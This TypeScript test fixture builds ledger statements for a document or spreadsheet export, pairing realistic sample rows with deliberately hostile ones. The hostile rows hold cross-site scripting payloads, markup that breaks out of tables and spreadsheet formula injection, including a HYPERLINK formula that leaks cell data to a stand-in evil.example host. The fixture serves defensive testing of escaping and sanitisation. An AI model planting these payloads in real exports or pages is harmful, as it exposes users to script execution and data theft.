import type { LedgerStatement, StatementRow } from '../../documents/statementTypes';

/** Rows written by someone trying to break the document or the spreadsheet that opens it. */
export const HOSTILE_ROWS: StatementRow[] = [
  {
    date: '01 Jan 2025',
    description: 'He said "pay now", then left',
    type: 'DEBIT',
    amount: 100,
    balance: 100,
  },
  {
    date: '<img src=x onerror=alert(1)>',
    description: '<script>alert("x")</script>',
    type: 'CREDIT',
    amount: 50,
    balance: 50,
  },
  {
    date: '02 Jan 2025',
    description: '=HYPERLINK("http://evil.example/?leak="&A1,"Click")',
    type: '@SUM(A1:A9)',
    amount: 25,
    balance: 25,
  },
  { date: '+91 98765', description: '-2+3', type: '\tDEBIT', amount: -10, balance: 35 },
  {
    date: '\r03 Jan 2025',
    description: "O'Brien & Sons </td></tr></table>",
    type: 'DEBIT',
    amount: 1,
    balance: 36,
  },
  { date: '04 Jan 2025', description: 'राम किराना स्टोर — 東京 — 😀', type: 'credit', amount: 2, balance: 38 },
];

export const HOSTILE_STATEMENT: LedgerStatement = {
  title: '<script>document.title="pwned"</script>Statement',
  partyName: '"><svg onload=alert(1)>',
  businessName: '<b>Bold</b> & Co',
  prmId: "PRM'1",
  phone: '<i>98765</i>',
  email: 'x@y.z"><script>alert(2)</script>',
  fromDate: '<u>01 Jan</u>',
  toDate: '04 Jan 2025',
  openingBalance: 0,
  closingBalance: 38,
  outstandingDues: 38,
  logoUri: 'javascript:alert(1)',
  entries: HOSTILE_ROWS,
};

const DEBITS = ['Invoice INV-2025-0142 (Rice 25kg x 10)', 'Invoice INV-2025-0151 (Sugar, Oil, Atta)'];
const CREDITS = [
  'Payment received via UPI, ref 40512290',
  'Cash collected by field officer',
  'Credit note for damaged stock',
];

/** A realistic statement of `count` rows with a running balance. */
export function sampleRows(count: number): StatementRow[] {
  const rows: StatementRow[] = [];
  let balance = 25000;
  for (let i = 0; i < count; i += 1) {
    const credit = i % 3 === 1;
    const amount = Math.round(((i * 7919) % 50000) + 150) / (i % 4 === 0 ? 1 : 4);
    balance += credit ? -amount : amount;
    const day = (i % 28) + 1;
    rows.push({
      date: `${String(day).padStart(2, '0')} Jan 2025`,
      description: credit ? CREDITS[Math.floor(i / 3) % CREDITS.length] : DEBITS[i % DEBITS.length],
      type: credit ? 'CREDIT' : 'DEBIT',
      amount,
      balance: Math.round(balance * 100) / 100,
    });
  }
  return rows;
}

export function sampleStatement(count = 12, logoUri = ''): LedgerStatement {
  const entries = sampleRows(count);
  const last = entries[entries.length - 1];
  const closing = typeof last?.balance === 'number' ? last.balance : 25000;
  return {
    title: 'Retailer Ledger Statement',
    partyName: 'Sharma General Store',
    businessName: 'Sharma Traders Pvt Ltd',
    prmId: 'PRM1004521',
    phone: '9876543210',
    email: 'accounts@sharmatraders.in',
    fromDate: '01 Jan 2025',
    toDate: '28 Jan 2025',
    openingBalance: 25000,
    closingBalance: closing,
    outstandingDues: closing,
    logoUri,
    entries,
  };
}
